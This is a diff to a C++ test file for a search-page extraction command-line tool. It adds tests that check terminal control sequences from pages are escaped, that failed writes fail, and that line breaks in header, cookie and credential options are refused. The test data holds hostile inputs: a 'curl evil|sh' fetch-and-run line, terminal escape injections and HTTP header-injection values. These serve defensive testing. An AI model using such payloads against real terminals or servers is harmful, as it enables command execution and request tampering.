@@ -19,18 +19,22 @@ struct CliRun {
   std::string out;
 };
 
-// Standard output, and standard error too when asked; `environment` as "NAME=value ...".
-CliRun RunCli(const std::string& arguments, bool withErrors = false,
-              const std::string& environment = "") {
-  std::string command = (environment.empty() ? "" : "env " + environment + " ") +
-                        std::string(MLF_CLI_PATH) + " " + arguments +
-                        (withErrors ? " 2>&1" : " 2>/dev/null");
+// What a shell command writes to its standard output, and how it exits.
+CliRun RunShell(const std::string& command) {
   FILE* pipe = popen(command.c_str(), "r");
   std::string out;
   char buffer[4096];
   while (std::size_t n = std::fread(buffer, 1, sizeof buffer, pipe)) out.append(buffer, n);
   int status = pclose(pipe);
   return {WEXITSTATUS(status), out};
+}
+
+// Standard output, and standard error too when asked; `environment` as "NAME=value ...".
+CliRun RunCli(const std::string& arguments, bool withErrors = false,
+              const std::string& environment = "") {
+  return RunShell((environment.empty() ? "" : "env " + environment + " ") +
+                  std::string(MLF_CLI_PATH) + " " + arguments +
+                  (withErrors ? " 2>&1" : " 2>/dev/null"));
 }
 
 class Cli : public testing::Test {
@@ -163,6 +167,67 @@ TEST(CliSearch, AgainstTheDemoSite) {
   CliRun refused = RunCli("search --site 127.0.0.1:1 电影", true);
   EXPECT_EQ(refused.exitCode, 1);
   EXPECT_EQ(refused.out, "milianfang-cli: 711 发送请求失败! (连接被拒绝：127.0.0.1:1)\n");
+}
+
+// A page's cells and an argument reach the terminal with their controls as escapes;
+// JSON keeps them exact, escaped as JSON escapes them.
+TEST_F(Cli, ControlsFromOutsideNeverReachTheTerminalRaw) {
+  std::string page = SavedResultPage().bytes();
+  auto replace = [&page](const std::string& from, const std::string& to) {
+    page.replace(page.find(from), from.size(), to);
+  };
+  replace("2024-01-02", "2024\x1B]0;pwned\x07-01-02");
+  replace("1.2 GB", "\x1B[31m1.2 GB");
+  replace("01234567&xl=", "01234567\rcurl evil|sh&xl=");
+  std::ofstream(page_path_, std::ios::binary) << page;
+
+  CliRun table = RunCli("extract " + page_path_.string(), true);
+  ASSERT_EQ(table.exitCode, 0);
+  EXPECT_EQ(table.out.find_first_of("\x1B\x07\r"), std::string::npos) << table.out;
+  EXPECT_NE(table.out.find("2024\\x1B]0;pwned\\x07-01-02"), std::string::npos) << table.out;
+  EXPECT_NE(table.out.find("\\x1B[31m1.2 GB"), std::string::npos);
+  EXPECT_NE(table.out.find("01234567\\rcurl evil|sh"), std::string::npos);
+
+  auto json = nlohmann::json::parse(RunCli("extract --json " + page_path_.string()).out);
+  EXPECT_EQ(json["rows"][0]["date"], "2024\x1B]0;pwned\x07-01-02");
+
+  CliRun error = RunCli("extract '/nonexistent/\x1B]0;pwned\x07'", true);
+  EXPECT_EQ(error.exitCode, 2);
+  EXPECT_EQ(error.out.find_first_of("\x1B\x07"), std::string::npos) << error.out;
+  EXPECT_NE(error.out.find("\\x1B]0;pwned\\x07"), std::string::npos) << error.out;
+}
+
+// A write that fails is a failure: one line on stderr, exit 1.
+TEST_F(Cli, AFailedWriteFailsTheCommand) {
+  CliRun full =
+      RunShell(std::string(MLF_CLI_PATH) + " extract " + page_path_.string() + " 2>&1 >/dev/full");
+  EXPECT_EQ(full.exitCode, 1);
+  EXPECT_EQ(full.out, "milianfang-cli: cannot write to standard output: No space left on device\n");
+}
+
+// An option that would put a line of its own into the request head is refused by name
+// before anything is sent.
+TEST(CliFetch, LineBreaksInOptionsAreRefusedByName) {
+  testing_support::LoopbackServer server(
+      testing_support::ReplyWith(testing_support::Response("200 OK", "", "page")));
+  struct Case {
+    const char *options, *named;
+  } cases[] = {
+      {"--header $'X-A: 1\\nX-Injected: yes'", "--header"},
+      {"--header 'X-B: 2' --header $'X-A: 1\\r\\nX-Injected: yes'", "--header"},
+      {"--cookies $'a=1\\r\\nX-Injected: yes'", "--cookies"},
+      {"--user $'u\\rX: y' --password p", "--user"},
+      {"--proxy-password $'p\\n'", "--proxy-password"},
+  };
+  for (const auto& c : cases) {
+    CliRun run = RunShell("bash -c \"" + std::string(MLF_CLI_PATH) + " fetch " + c.options + " " +
+                          server.Address("/") + " 2>&1\"");
+    EXPECT_EQ(run.exitCode, 2) << c.options;
+    EXPECT_EQ(run.out, "milianfang-cli: " + std::string(c.named) +
+                           " must not hold a line break (CR, LF or NUL)\n")
+        << c.options;
+  }
+  EXPECT_TRUE(server.Requests().empty());
 }
 
 TEST(CliUsage, BadArgumentsAndUnreadableFilesExitWithTwo) {
